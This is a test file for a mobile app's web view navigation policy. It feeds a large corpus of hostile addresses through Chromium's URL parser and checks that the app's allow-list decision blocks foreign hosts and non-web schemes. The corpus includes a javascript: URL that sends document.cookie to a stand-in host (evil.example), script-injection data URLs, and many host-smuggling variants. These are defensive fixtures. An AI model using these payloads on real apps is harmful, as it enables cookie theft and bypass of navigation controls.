import { deployment } from '../../src/config/deployment';
import { parseAllowDomainList } from '../../src/services/webViewAllowDomainList';
import { decideNavigation } from '../../src/webview/navigationPolicy';
import { launchBrowser, type Browser } from './harness';

/**
 * The web view reports a navigation with Chromium's canonical address, and Chromium accepts hosts
 * that our parser does not. So Chromium parses a hostile corpus with the page's own `new URL()`,
 * its `href` goes to the app's decision, and its `protocol` and `hostname` say where the address
 * really leads.
 */

const allowed = [deployment.productionHost, deployment.demoHost] as const;
const [home, demo] = allowed;
const foreign = 'evil.example';

/** Hosts as a hostile page may write them: each becomes an address in every scheme below. */
const hosts: readonly string[] = [
  home,
  demo,
  foreign,
  home.toUpperCase(),
  `${home}.`,
  `${home}..`,
  `www.${home}`,
  `${home}.${foreign}`,
  `${home}-${foreign}`,
  deployment.serviceDomain,
  // Blanks, tabs and newlines: the parser drops tabs and newlines anywhere, Chromium escapes spaces.
  'evil .example',
  'evil%20.example',
  `${home}%20`,
  `${home} `,
  `${home}%20.${foreign}`,
  '192.168.0.1%20hello',
  `${home.slice(0, 3)}\t${home.slice(3)}`,
  `${home.slice(0, 3)}\n${home.slice(3)}`,
  `${home}\r\n.${foreign}`,
  `${home}%09`,
  `${home}%0a.${foreign}`,
  // Full width and other Unicode forms.
  home.replace(/[a-z]/g, (c) => String.fromCharCode(c.charCodeAt(0) + 0xfee0)),
  '％６５vil.example',
  `${home.replace(/\./g, '\u3002')}`,
  `${home.replace(/\./g, '\uff0e')}`,
  `${home.replace(/^a/, '\u0430')}`,
  `${home.slice(0, 4)}\u00ad${home.slice(4)}`,
  `${home}\u200b`,
  `${home.toUpperCase().replace(/[A-Z]/g, (c) => String.fromCharCode(c.charCodeAt(0) + 0xfee0))}`,
  // Percent-encoded.
  `%${home.charCodeAt(0).toString(16)}${home.slice(1)}`,
  home.replace(/\./g, '%2e'),
  home.replace(/\./g, '%2E'),
  `${home}%2f.${foreign}`,
  `${home}%00`,
  `${home}%2500`,
  '%65vil.example',
  // Brackets and addresses.
  '[::%31]',
  '[::1]',
  '[0:0::1]',
  '[::ffff:127.0.0.1]',
  '127.0.0.1',
  '0x7f.1',
  '2130706433',
  '0177.0.0.1',
  '127.1',
  '1.2.3.4.5',
  '999.1.1.1',
  // User info and its look-alikes.
  `${home}@${foreign}`,
  `${foreign}@${home}`,
  `user:pass@${home}`,
  `${home}:443@${foreign}`,
  `a@b@${home}`,
  `${foreign}%40${home}`,
  `${home}%40${foreign}`,
  // Backslashes end the host of http(s) addresses only.
  `${foreign}\\@${home}`,
  `${home}\\@${foreign}`,
  `${foreign}\\.${home}`,
  `${home}\\.${foreign}`,
  // Ports.
  `${home}:443`,
  `${home}:8443`,
  `${home}:0`,
  `${home}:65535`,
  `${home}:99999`,
  `${home}:`,
  `${foreign}:443`,
  // Punycode.
  'xn--pp-8ka.quorla.jp',
  `xn--${home}`,
];

const schemes: readonly string[] = [
  'https',
  'http',
  'HTTPS',
  'HtTp',
  'intent',
  'javascript',
  'data',
  'file',
  'android',
  'ftp',
  'ws',
  'wss',
  'blob',
  'about',
  'content',
  'market',
  'sms',
  'mailto',
  'tel',
  'chrome',
  'view-source',
  'filesystem',
  'x-quorla',
];

const tails: readonly string[] = ['/', '/notices/1?q=1#top', '%0aalert(document.cookie)'];

/** Addresses that are not of the scheme://host form. */
const oddities: readonly string[] = [
  "javascript:fetch('https://evil.example/?c='+document.cookie)",
  `javascript:location.href='https://${home}/'`,
  'intent:#Intent;scheme=https;package=com.evil;end',
  `intent://${home}/#Intent;scheme=https;end`,
  'market://details?id=com.evil',
  'sms:110',
  'about:blank',
  'about:srcdoc',
  'data:text/html,<script>alert(1)</script>',
  `data:text/html;base64,${Buffer.from('<b>x</b>').toString('base64')}`,
  'file:///android_asset/index.html',
  'file:///data/data/jp.quorla.app/',
  `blob:https://${home}/4a1f`,
  `filesystem:https://${home}/temporary/a`,
  `https:${home}`,
  `https:/${home}/`,
  `https:\\\\${home}\\`,
  `https:///${home}/`,
  `https://${home}//${foreign}/`,
  `//${foreign}/`,
  `${home}/main`,
  'mailto:info@app.quorla.jp',
  'TEL:0312345678',
  `https://${home}#@${foreign}`,
  `https://${home}?@${foreign}`,
  `https://${foreign}#${home}`,
  `https://${foreign}/${home}`,
  `https://${foreign}/?next=https://${home}/`,
];

function corpus(): string[] {
  const inputs = new Set<string>(oddities);
  for (const scheme of schemes) {
    for (const host of hosts) {
      for (const tail of tails) inputs.add(`${scheme}://${host}${tail}`);
    }
  }
  return [...inputs];
}

interface ChromiumView {
  readonly input: string;
  readonly href: string;
  readonly protocol: string;
  readonly hostname: string;
  /** The https twin Chromium itself would build: its host, path, query and fragment. */
  readonly twin: string;
}

/** What the page's `new URL()` makes of each input; inputs it rejects are no navigation at all. */
async function parseInChromium(browser: Browser, inputs: readonly string[]) {
  return browser.page.evaluate((texts) => {
    const parsed: ChromiumView[] = [];
    const rejected: string[] = [];
    for (const input of texts) {
      try {
        const url = new URL(input);
        const twin = `https://${url.hostname}${url.pathname}${url.search}${url.hash}`;
        parsed.push({
          input,
          href: url.href,
          protocol: url.protocol,
          hostname: url.hostname,
          twin,
        });
      } catch {
        rejected.push(input);
      }
    }
    return { parsed, rejected };
  }, inputs);
}

const webProtocols = ['http:', 'https:'];

describe('navigation decision on addresses as Chromium gives them', () => {
  let browser: Browser;
  let views: ChromiumView[];

  beforeAll(async () => {
    browser = await launchBrowser();
    await browser.page.setContent('<!doctype html><title>corpus</title>');
    ({ parsed: views } = await parseInChromium(browser, corpus()));
  });

  afterAll(async () => {
    await browser?.close();
  });

  it('the corpus is large and varied where Chromium takes it', () => {
    expect(views.length).toBeGreaterThanOrEqual(800);
    const onAllowedHosts = views.filter((v) => (allowed as readonly string[]).includes(v.hostname));
    expect(onAllowedHosts.filter((v) => v.protocol === 'https:').length).toBeGreaterThan(30);
    expect(onAllowedHosts.filter((v) => !webProtocols.includes(v.protocol)).length).toBeGreaterThan(
      100,
    );
    // The disagreements between the two parsers are in it.
    expect(views.map((v) => v.href)).toEqual(
      expect.arrayContaining([
        'https://evil%20.example/',
        `https://${home}%20/`,
        'https://192.168.0.1%20hello/',
        'https://evil.example/',
      ]),
    );
  });

  it('an address that only Chromium can parse is cancelled: neither loaded nor handed on', () => {
    const onlyChromium = views.filter((v) => v.href.includes('%20') && v.protocol === 'https:');
    expect(onlyChromium.length).toBeGreaterThanOrEqual(10);
    for (const view of onlyChromium) {
      expect([view.href, decideNavigation(view.href, true, () => allowed).kind]).toEqual([
        view.href,
        'cancel',
      ]);
    }
  });

  it.each([
    ['the default hosts', allowed.join(',')],
    ['a list with blanks, upper case and a trailing comma', ` ${home} , ${demo.toUpperCase()},`],
  ])(
    'with %s, nothing on a foreign host or a non-web scheme loads, and every web address on an allowed host does (plain http as its https twin)',
    (_what, remoteText) => {
      const allowList = parseAllowDomainList(remoteText, allowed);
      expect([...allowList].sort()).toEqual([...allowed].sort());
      const bypasses: string[] = [];
      const falseBlocks: string[] = [];
      const wrongTwins: string[] = [];
      for (const view of views) {
        const decision = decideNavigation(view.href, true, () => allowList);
        const staysInside = decision.kind === 'navigate' || decision.kind === 'upgrade';
        const ours = webProtocols.includes(view.protocol) && allowList.includes(view.hostname);
        if (staysInside && !ours) bypasses.push(`${view.input} → ${view.href}`);
        if (!staysInside && ours) falseBlocks.push(`${view.input} → ${view.href}`);
        // Plain http loads only as the https page of the very host Chromium parsed.
        const expected = view.protocol === 'http:' ? 'upgrade' : 'navigate';
        if (
          ours &&
          (decision.kind !== expected ||
            (expected === 'upgrade' && !('address' in decision && decision.address === view.twin)))
        ) {
          wrongTwins.push(`${view.input} → ${view.href}`);
        }
      }
      expect(bypasses).toEqual([]);
      expect(falseBlocks).toEqual([]);
      expect(wrongTwins).toEqual([]);
    },
  );
});
